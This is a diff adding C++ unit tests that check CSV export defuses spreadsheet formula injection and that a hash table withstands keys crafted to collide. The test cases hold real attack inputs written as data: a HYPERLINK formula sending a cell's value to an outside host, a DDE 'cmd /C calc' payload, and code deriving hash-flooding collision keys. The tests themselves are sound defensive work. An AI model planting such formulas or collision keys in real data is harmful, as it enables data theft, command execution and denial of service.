@@ -1,3 +1,4 @@
+#include "platform/byte_keys.h"
 #include "platform/code_page.h"
 #include "platform/error.h"
 #include "platform/text.h"
@@ -90,6 +91,65 @@ TEST(Text, CsvRowQuotesOnlyWhatWouldBreakTheRow)
     };
     for (const auto& c : cases)
         EXPECT_EQ(text::csvRow(c.cells), QString::fromUtf16(c.row)) << c.cells.join(u'|').toStdString();
+}
+
+// Formula cells: a spreadsheet runs a cell that begins with = + - @ (or a tab or CR before one),
+// so such a text cell gets an apostrophe; a number stays a number.
+TEST(Text, CsvCellsNeverStartAFormula)
+{
+    const struct {
+        QStringList cells;
+        const char16_t* row;
+    } cases[] = {
+        {{u"=HYPERLINK(\"http://x.example/?\"&A1;\"ver\")"_s},
+         u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"ver\"\")\""},
+        {{u"+1+cmd|' /C calc'!A0"_s, u"-2+3"_s, u"@SUMA(1;2)"_s},
+         u"'+1+cmd|' /C calc'!A0;'-2+3;\"'@SUMA(1;2)\""},
+        {{u"\t=1"_s, u"\r=1"_s}, u"'\t=1;\"'\r=1\""},
+        {{u"-30"_s, u"-2"_s, u"+4"_s, u"-1.5"_s, u"-1,5"_s, u"1e5"_s}, u"-30;-2;+4;-1.5;-1,5;1e5"},
+        {{u"-"_s, u"- nota"_s, u"a=b"_s, u"Matemáticas"_s}, u"'-;'- nota;a=b;Matemáticas"},
+    };
+    for (const auto& c : cases)
+        EXPECT_EQ(text::csvRow(c.cells), QString::fromUtf16(c.row)) << c.cells.join(u'|').toStdString();
+}
+
+// Keys made to share their slot under a fixed multiply-and-fold hash (the table's hash before it
+// was seeded): 20 000 of them would make one run of 20 000 slots that every lookup walks.
+TEST(ByteKeysTable, KeysChosenToCollideStaySpreadOut)
+{
+    const auto unshift = [](quint64 x, int s) {
+        quint64 r = x;
+        for (int i = 0; i < 64 / s + 1; ++i)
+            r = x ^ (r >> s);
+        return r;
+    };
+    const auto inverseOf = [](quint64 odd) { // modular inverse of an odd number, Newton's way
+        quint64 inv = odd;
+        for (int i = 0; i < 6; ++i)
+            inv *= 2 - odd * inv;
+        return inv;
+    };
+    const quint64 k1 = 0xBF58476D1CE4E5B9ull;
+    const quint64 start = 0x9E3779B97F4A7C15ull ^ 8u;
+    ByteKeys keys;
+    constexpr int kCount = 20000;
+    for (int i = 0; i < kCount; ++i) {
+        // The word whose fixed hash is i << 20: every one with the same low 20 bits.
+        quint64 h = quint64(i + 1) << 20;
+        h = unshift(h, 29) * inverseOf(k1);
+        h = unshift(h, 31) * inverseOf(k1);
+        const quint64 word = h ^ start;
+        ASSERT_EQ(keys.insert(QByteArrayView(reinterpret_cast<const char*>(&word), 8), i), i);
+    }
+    EXPECT_EQ(keys.size(), kCount);
+    EXPECT_LT(keys.longestProbe(), 200);
+    for (int i = 0; i < kCount; i += 997) {
+        quint64 h = quint64(i + 1) << 20;
+        h = unshift(h, 29) * inverseOf(k1);
+        h = unshift(h, 31) * inverseOf(k1);
+        const quint64 word = h ^ start;
+        EXPECT_EQ(keys.find(QByteArrayView(reinterpret_cast<const char*>(&word), 8)), i);
+    }
 }
 
 TEST(Text, CaselessListFoldsCaseButKeepsAccents)
